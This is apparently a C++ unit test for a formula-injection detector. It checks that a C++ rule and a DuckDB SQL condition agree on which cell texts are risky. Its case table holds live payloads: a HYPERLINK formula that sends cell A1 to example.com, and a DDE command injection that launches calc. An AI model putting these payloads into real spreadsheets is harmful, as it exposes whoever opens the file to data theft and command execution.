/*
 * Runs one table of texts through the C++ rule and through the SQL condition, executed by DuckDB,
 * and expects the same verdict from both.
 */
#include "formula.h"

#include <gtest/gtest.h>

#include <string>

#include "duck.h"

namespace quorvel::formula {
namespace {

// One text and the verdict both forms must give. "-12.50" is a plain number, while "-1e5" and
// "-12.50 " are risky because a letter or a space follows the digits.
struct Case {
    const char* text;
    bool risky;
};

// Every case is checked in C++ and in SQL: the two forms must never disagree.
const Case cases[] = {
    {"", false},
    {"plain text", false},
    {"=HYPERLINK(\"http://example.com/?\"&A1,\"click\")", true},
    {"+SUM(A1:A9)", true},
    {"@SUM(A1)", true},
    {"\t=1+1", true},
    {"\r=1+1", true},
    {"-12.50", false},
    {"-1,234.00", false},
    {"-.5", false},
    {"-0", false},
    {"-2+3+cmd|' /C calc'!A0", true},
    {"-", true},
    {"--1", true},
    {"-1e5", true},
    {"-12.50 ", true},
    {"- 12", true},
    {"a=b", false},
    {" =1", false},
    {"12-3", false},
    {"'=already quoted", false},
};

TEST(Formula, RiskyAndNeutralise) {
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << "text \"" << c.text << "\"");
        EXPECT_EQ(risky(c.text), c.risky);
        // A harmless text must come back unchanged, not merely without a quote.
        EXPECT_EQ(neutralise(c.text), c.risky ? std::string("'") + c.text : std::string(c.text));
    }
}

TEST(Formula, SqlFormAgreesWithTheRule) {
    Database db;
    Connection con(db);
    for (const Case& c : cases) {
        SCOPED_TRACE(testing::Message() << "text \"" << c.text << "\"");
        // lit() carries quotes, tabs and carriage returns into the SQL unchanged. The boolean is
        // read back as the text "true" or "false".
        auto value = con.scalar("SELECT coalesce(" + sql(lit(c.text)) + ", false)");
        ASSERT_TRUE(value);
        EXPECT_EQ(*value, c.risky ? "true" : "false");
    }
    // NULL passes through every part of the condition, so scalar() gives nullopt rather than
    // "false".
    EXPECT_FALSE(con.scalar("SELECT " + sql("CAST(NULL AS VARCHAR)")).has_value());
}

}  // namespace
}  // namespace quorvel::formula
